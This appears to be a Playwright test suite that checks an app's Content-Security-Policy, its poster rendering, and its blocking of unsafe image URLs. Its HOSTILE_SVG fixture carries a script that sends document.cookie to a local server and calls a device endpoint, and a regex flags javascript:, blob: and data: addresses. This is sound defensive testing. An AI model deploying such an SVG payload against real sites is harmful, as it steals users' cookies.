// The app under its Content-Security-Policy, through the real host: it starts and shows the welcome
// screen, and a seeded profile reaches the home screen with posters, without one policy violation;
// a hostile SVG poster is an <img> of the host's image address and, opened on its own, runs nothing.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { openTabFromDock } from './home-dock';
import { useSuite } from './suite';

/** Every policy violation the page reports, from its console and from the DOM event. */
function watchViolations(page: Page): string[] {
  const seen: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy|Refused to/i.test(m.text())) seen.push(m.text());
  });
  void page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (e) => console.error(`Refused to load: CSP ${e.violatedDirective} ${e.blockedURI}`));
  });
  return seen;
}

const { app, provider, openSeeded } = useSuite({ provider: { catalog: { live: 20, movies: 60, series: 10 } }, admin: true, perTest: 'app' });
let hostile: http.Server;
let scriptRan = 0;
const HOSTILE_SVG = (port: number) =>
  `<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10"><rect width="10" height="10" fill="#f39"/>` +
  `<script>new Image().src="http://127.0.0.1:${port}/ran?"+document.cookie;fetch("/host/device").then(()=>fetch("http://127.0.0.1:${port}/ran"))</script></svg>`;

beforeAll(async () => {
  hostile = http.createServer((req, res) => {
    if (req.url?.startsWith('/ran')) {
      scriptRan++;
      return void res.end();
    }
    res.writeHead(200, { 'content-type': 'image/svg+xml' }).end(HOSTILE_SVG((hostile.address() as AddressInfo).port));
  });
  await new Promise<void>((r) => hostile.listen(0, '127.0.0.1', r));
});
afterAll(async () => {
  await new Promise((r) => hostile?.close(r));
});

describe('the app under its Content-Security-Policy', () => {
  let violations: string[];
  beforeEach(async () => {
    violations = watchViolations(app.page);
  });

  it('starts, adds nothing and shows the welcome screen with no violation', async () => {
    const answer = await app.page.goto(app.url);
    const policy = answer!.headers()['content-security-policy'] ?? '';
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("object-src 'none'");
    await app.page.waitForSelector('[data-testid="welcome-screen"]', { timeout: 20000 });
    // No inline script or style element of the app's own.
    expect(await app.page.$$eval('script:not([src])', (s) => s.length)).toBe(0);
    await app.page.screenshot({ path: 'test-results/page-policy-welcome.png' });
    expect(violations).toEqual([]);
  });

  it('reaches the home screen and shows the movies tab’s posters with no violation', async () => {
    await openSeeded({ settings: { interactionMode: 'tv' } });
    await openTabFromDock(app.page, 'movies');
    await app.page.waitForSelector('[data-testid="poster-cell"]');
    await expect
      .poll(() => app.page.$$eval('[data-testid="poster-cell"] [data-testid="poster-image"][data-state="ready"]', (e) => e.length), { timeout: 15000 })
      .toBeGreaterThan(0);
    await app.page.screenshot({ path: 'test-results/page-policy-posters.png' });
    expect(violations).toEqual([]);
  });

  it('shows a hostile SVG poster from the host image address, and the address opened on its own runs no script', async () => {
    const svgUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}/poster.svg`;
    await app.page.goto(`${app.url}browse.html?provider=${encodeURIComponent(provider.url)}&images=1&svg=${encodeURIComponent(svgUrl)}`);
    const cell = '[data-case="svg-file"]';
    await expect.poll(() => app.page.getAttribute(`${cell} [data-testid="network-image"]`, 'data-state'), { timeout: 8000 }).toBe('ready');
    const src = (await app.page.getAttribute(`${cell} img`, 'src'))!;
    expect(new URL(src).pathname).toBe('/host/image');
    expect(await app.page.$$('img[src^="blob:"]').then((all) => Promise.all(all.map((i) => i.evaluate((e) => (e as HTMLImageElement).src))))).not.toContainEqual(expect.stringContaining('svg'));
    // Opened as a page (a new tab from the image), the SVG document is sandboxed: its script never runs.
    const opened = await app.browser.newPage();
    await opened.goto(src);
    await new Promise((r) => setTimeout(r, 500));
    await opened.close();
    expect(scriptRan).toBe(0);
  });

  it('never requests an image address that is neither http(s) nor data:image/, and shows the placeholder', async () => {
    // Every fetch the page starts, and every request the browser makes.
    await app.page.addInitScript(() => {
      const seen: string[] = ((window as unknown as { __fetched: string[] }).__fetched = []);
      const own = window.fetch.bind(window);
      window.fetch = (input: RequestInfo | URL, init?: RequestInit) => {
        seen.push(input instanceof Request ? input.url : String(input));
        return own(input, init);
      };
    });
    const requested: string[] = [];
    app.page.on('request', (r) => requested.push(r.url()));
    await app.page.goto(`${app.url}browse.html?provider=${encodeURIComponent(provider.url)}&images=1`);
    const stateOf = (name: string) => app.page.getAttribute(`[data-case="${name}"] [data-testid="network-image"]`, 'data-state');
    // The raster and the failing address are asked before the others: once both are settled, every case had its turn.
    await expect.poll(() => stateOf('raster'), { timeout: 8000 }).toBe('ready');
    await expect.poll(() => stateOf('failing'), { timeout: 8000 }).toBe('placeholder');
    for (const name of ['javascript', 'blob', 'data-html']) expect([name, await stateOf(name)]).toEqual([name, 'placeholder']);
    const fetched = await app.page.evaluate(() => (window as unknown as { __fetched: string[] }).__fetched);
    expect(fetched.some((u) => u.includes('poster-1.png'))).toBe(true);
    const hostile = /^(javascript|blob|data):|\/host\/device/;
    expect(fetched.filter((u) => hostile.test(u) || hostile.test(new URL(u, app.url).searchParams.get('url') ?? ''))).toEqual([]);
    expect(requested.filter((u) => hostile.test(u))).toEqual([]);
    expect(violations).toEqual([]);
    await app.page.locator('[data-testid="image-cases"]').screenshot({ path: '/tmp/image-addresses.png' });
  });
});
